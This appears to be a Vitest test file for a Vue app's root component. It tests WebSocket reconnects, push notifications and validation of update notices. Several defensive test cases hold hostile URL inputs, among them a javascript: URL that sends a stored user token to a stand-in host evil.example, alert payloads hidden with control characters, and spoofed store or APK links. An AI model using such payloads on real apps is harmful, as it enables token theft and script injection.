import { flushPromises } from '@vue/test-utils'
import { defineComponent, h } from 'vue'
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { fakePlatform, getCurrentPages, mountPage } from '@/testing'
import { registerPage } from '@/runtime/pages'
import { createStateStore } from '@/store'
import { createAppRoot, reconnectDelay } from './app-root'
import { socketUrl } from './socket-url'

const Stub = defineComponent({ render: () => h('div', 'page') })
const wgtNotice = { data: { wgt_url: 'http://127.0.0.1:8086/packages/corvala-1.0.1.wgt', pkg_url: '' } }
const storeNotice = { data: { wgt_url: '', pkg_url: 'https://apps.apple.com/app/id123' } }

function start(store = createStateStore()) {
  const root = createAppRoot(store, 'http://127.0.0.1:8086/')
  root.launch()
  root.show()
  return { root, store, fake: fakePlatform().fake, socket: () => fakePlatform().fake.sockets.at(-1)! }
}

let roots: ReturnType<typeof createAppRoot>[] = []
const started = (store?: ReturnType<typeof createStateStore>) => {
  const s = start(store)
  roots.push(s.root)
  return s
}

beforeEach(() => {
  vi.useFakeTimers()
  vi.spyOn(console, 'warn').mockImplementation(() => {})
})
afterEach(() => {
  roots.forEach((r) => r.dispose())
  roots = []
  vi.useRealTimers()
})

describe('socketUrl', () => {
  it.each([
    ['https://api.corvala.com/', 'wss://api.corvala.com:8086'],
    ['http://127.0.0.1:8086/', 'ws://127.0.0.1:8086'],
    ['http://api.corvala.com', 'ws://api.corvala.com:8086'],
    // a base with its own port and path still reaches the host on 8086
    ['https://api.corvala.com:8443/app/v2/', 'wss://api.corvala.com:8086'],
    ['ftp://api.corvala.com/', ''],
    ['not an address', ''],
  ])('%s gives %j', (base, url) => {
    expect(socketUrl(base)).toBe(url)
  })
})

describe('reconnectDelay', () => {
  it('tries at once, then waits longer each time, never more than 30 s', () => {
    expect([0, 1, 2, 3, 4, 5, 6, 20].map(reconnectDelay)).toEqual([0, 1000, 2000, 4000, 8000, 16000, 30000, 30000])
  })
})

describe('app root: launch', () => {
  it('marks the client type and opens the message list on a push click', async () => {
    await mountPage('pages/index/index', { component: Stub })
    registerPage('pages/hotel/message', Stub)
    const { fake } = started()
    expect(fakePlatform().storage.get('client_type')).toBe('1')
    fake.push.emitClick({ type: 'click', content: 'x' })
    await flushPromises()
    expect(getCurrentPages().map((p) => p.route)).toEqual(['pages/index/index', 'pages/hotel/message'])
  })

  it.each([
    { os: 'ios', type: 'receive', notified: true },
    { os: 'ios', type: 'click', notified: false },
    { os: 'android', type: 'receive', notified: false },
  ])('a push received on $os of type $type makes a local notification: $notified', ({ os, type, notified }) => {
    fakePlatform().fake.system.platform = os
    const { fake } = started()
    fake.push.emitReceive({ type, content: '您的订单已确认', payload: { id: 7 } })
    expect(fake.push.notifications).toEqual(notified
      ? [{ title: 'Corvala会', content: '您的订单已确认', payload: { id: 7 }, sound: 'system', cover: false }]
      : [])
  })
})

describe('app root: version socket', () => {
  it('opens the socket once and sends the version report every 5000 ms', async () => {
    const { root, store, fake, socket } = started()
    root.show() // still connecting: no second socket
    expect(fake.sockets.map((s) => s.url)).toEqual(['ws://127.0.0.1:8086'])
    socket().open()
    await vi.advanceTimersByTimeAsync(4999)
    expect(store.state.app.app_info).toMatchObject({ appid: '__UNI__FAKE', name: 'Corvala会', version: '1.0.0', version_code: 100 })
    expect(socket().sent).toEqual([])
    await vi.advanceTimersByTimeAsync(1)
    expect(socket().sent.map((s) => JSON.parse(s))).toEqual([{ version: '1.0.0', base_version: 100, platform: 'android' }])
    await vi.advanceTimersByTimeAsync(10000)
    expect(socket().sent).toHaveLength(3)
    root.show() // open: nothing
    expect(fake.sockets).toHaveLength(1)
  })

  it('stops the heartbeat when the socket drops and opens one new socket at once', async () => {
    const { fake, socket } = started()
    socket().open()
    await vi.advanceTimersByTimeAsync(5000)
    const first = socket()
    first.drop()
    expect(fake.sockets).toHaveLength(2)
    await vi.advanceTimersByTimeAsync(20000)
    expect(first.sent).toHaveLength(1)
  })

  it('paces attempts while the server stays unreachable, and starts over after an open', async () => {
    const { fake, socket } = started()
    const fail = () => { socket().fail(); socket().drop() } // a browser reports an error, then the close
    fail()
    expect(fake.sockets).toHaveLength(2) // one loss, one new attempt, at once
    fail()
    await vi.advanceTimersByTimeAsync(999)
    expect(fake.sockets).toHaveLength(2)
    await vi.advanceTimersByTimeAsync(1)
    expect(fake.sockets).toHaveLength(3)
    for (const wait of [2000, 4000, 8000, 16000, 30000, 30000]) {
      fail()
      await vi.advanceTimersByTimeAsync(wait - 1)
      const before = fake.sockets.length
      await vi.advanceTimersByTimeAsync(1)
      expect(fake.sockets.length).toBe(before + 1)
    }
    socket().open()
    socket().drop()
    expect(fake.sockets).toHaveLength(10) // after a good connection: at once again
    expect(console.warn).toHaveBeenCalledWith('WebSocket连接打开失败，请检查！')
  })

  it('logs and ignores a message that is not JSON', () => {
    const { store, socket } = started()
    socket().open()
    expect(() => socket().receive('{"data": {"wgt_url"')).not.toThrow()
    expect(console.warn).toHaveBeenCalledWith(expect.stringContaining('not JSON'), '{"data": {"wgt_url"')
    expect(store.state.app.pausesocketTask).toBeUndefined()
  })

  it('logs a heartbeat that cannot be sent', async () => {
    const { socket } = started()
    socket().open()
    vi.spyOn(socket(), 'send').mockRejectedValue({ errMsg: 'sendSocketMessage:fail' })
    await vi.advanceTimersByTimeAsync(5000)
    expect(console.warn).toHaveBeenCalledWith('[app] heartbeat not sent', { errMsg: 'sendSocketMessage:fail' })
  })
})

describe('app root: update notices', () => {
  it('changes nothing for a notice with both addresses empty', async () => {
    const { store } = await mountPage('pages/index/index', { component: Stub })
    const { socket } = started(store)
    socket().open()
    socket().receive({ data: { wgt_url: '', pkg_url: '' } })
    socket().receive({ data: null })
    await vi.advanceTimersByTimeAsync(1000)
    expect(fakePlatform().storage.has('Triplepoints')).toBe(false)
    expect(store.state.app.pausesocketTask).toBe(true)
    expect(getCurrentPages()).toHaveLength(1)
  })

  it('ignores a notice while a checkout is on top', async () => {
    const { store } = await mountPage('pages/food/payment', { component: Stub })
    const { socket } = started(store)
    socket().open()
    socket().receive(wgtNotice)
    await vi.advanceTimersByTimeAsync(1000)
    expect(fakePlatform().storage.has('Triplepoints')).toBe(false)
    expect(getCurrentPages().map((p) => p.route)).toEqual(['pages/food/payment'])
  })

  it('on Android resets the home popups and opens the update page 200 ms later', async () => {
    const { store } = await mountPage('pages/index/index', { component: Stub })
    registerPage('pages/user/app-update', Stub)
    const { root, fake, socket } = started(store)
    const first = socket()
    first.open()
    first.receive(wgtNotice)
    expect([fakePlatform().storage.get('Triplepoints'), fakePlatform().storage.get('QKRT_lastPopupDate')]).toEqual(['0', '0'])
    expect(store.state.app.pausesocketTask).toBe(false)
    await vi.advanceTimersByTimeAsync(199)
    expect(getCurrentPages()).toHaveLength(1)
    await vi.advanceTimersByTimeAsync(1)
    await flushPromises()
    const top = getCurrentPages().at(-1)!
    expect(top.route).toBe('pages/user/app-update')
    expect(JSON.parse(top.options.updata_info)).toEqual({
      now_url: wgtNotice.data.wgt_url, silent: 0, force: 1, net_check: 1, note: '升级了已知功能，修复了已知问题',
    })
    // the socket is let go: no heartbeat, no reconnect, until the next show
    expect([first.closedByApp, root.state.socketTaskshow]).toEqual([true, true])
    await vi.advanceTimersByTimeAsync(60000)
    expect([first.sent, fake.sockets.length]).toEqual([[], 1])
    root.show()
    expect(fake.sockets).toHaveLength(2)
  })

  it.each([
    ['a package from a host the app does not know', 'http://evil.example/app.apk'],
    ['a link that is no store page', 'https://evil.example/corvala'],
    ['a script address', 'java\tscript:alert(document.domain)'],
  ])('ignores a notice with %s', async (_name, pkg_url) => {
    const { store } = await mountPage('pages/index/index', { component: Stub })
    const { socket } = started(store)
    socket().open()
    socket().receive({ data: { wgt_url: '', pkg_url } })
    await vi.advanceTimersByTimeAsync(1000)
    expect(fakePlatform().storage.has('Triplepoints')).toBe(false)
    expect(getCurrentPages()).toHaveLength(1)
  })

  // the forced dialog has no cancel: whatever its address is, the member can only open it
  it.each([
    'java\tscript:fetch("//evil.example/?"+localStorage.user_token)',
    'java\nscript:alert(1)',
    '\x01javascript:alert(1)',
    'https://evil.example/app',
    'https://apps.apple.com.evil.example/app/id1',
    'itms-apps://apps.apple.com/app/id1', // only a web address of the store
  ])('on iOS shows no dialog and opens nothing for the store address %j', async (pkg_url) => {
    const fake = fakePlatform().fake
    fake.system.platform = 'ios'
    fake.modalAnswers.push({ confirm: true, cancel: false }, { confirm: false, cancel: true })
    const { store, socket } = started()
    socket().open()
    socket().receive({ data: { wgt_url: '', pkg_url } })
    await flushPromises()
    expect([fake.modals, fake.runtime.opened]).toEqual([[], []])
    expect(store.state.app.pausesocketTask).toBeUndefined()
  })

  it('on iOS shows the forced dialog again after each confirm, and only one at a time', async () => {
    const fake = fakePlatform().fake
    fake.system.platform = 'ios'
    fake.modalAnswers.push({ confirm: true, cancel: false }, { confirm: true, cancel: false }, { confirm: false, cancel: true })
    const { store, socket } = started()
    socket().open()
    socket().receive(storeNotice)
    store.commit('app/setPausesocketTask', true) // a page shows meanwhile
    socket().receive(storeNotice)
    await flushPromises()
    expect(fake.modals.map((m) => [m.title, m.content, m.showCancel])).toEqual(Array(3).fill(['提示', '您有新的版本，请升级', false]))
    expect(fake.runtime.opened).toEqual([storeNotice.data.pkg_url, storeNotice.data.pkg_url])
  })
})
